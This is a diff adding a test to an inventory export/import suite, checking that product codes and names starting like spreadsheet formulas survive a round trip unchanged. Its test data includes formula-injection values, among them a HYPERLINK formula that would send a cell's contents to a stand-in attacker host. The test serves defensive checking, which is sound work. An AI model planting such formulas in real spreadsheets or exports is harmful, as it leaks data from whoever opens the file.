@@ -192,3 +192,28 @@ it('a stock saved while 40 shops order the piece never undoes a sale', async () 
   // What existed, the 10 read and the 2 that arrived, is what was sold and what is left, to the piece.
   expect(left.rows[0].stock_qty + (await sold())).toBe(12);
 });
+
+it('pieces whose code and name start like formulas come back from the file as they were', async () => {
+  const { catalogue } = await exported();
+  const band = catalogue.bands[0];
+  const formulas = [
+    { item_code: '=1+1', name: '=HYPERLINK("http://evil.test/?x="&A2,"Open")' },
+    { item_code: `@FX-${Date.now()}`, name: '\t+cmd' },
+  ];
+  const { error } = await suite.staff.from('products').insert(
+    formulas.map((f) => ({
+      ...f,
+      gross_wt: 2,
+      net_wt: 2,
+      weight_band_id: band.id,
+      category_id: band.category_id,
+    })),
+  );
+  expect(error).toBeNull();
+  const { rows } = await exported();
+  const back = rows.filter((r) => formulas.some((f) => f.item_code === r.item_code));
+  expect(back.map((r) => ({ item_code: r.item_code, name: r.name }))).toEqual(
+    expect.arrayContaining(formulas),
+  );
+  expect(await importProducts(suite.staff, rows)).toMatchObject({ ok: true, inserted: 0, updated: 0 });
+});
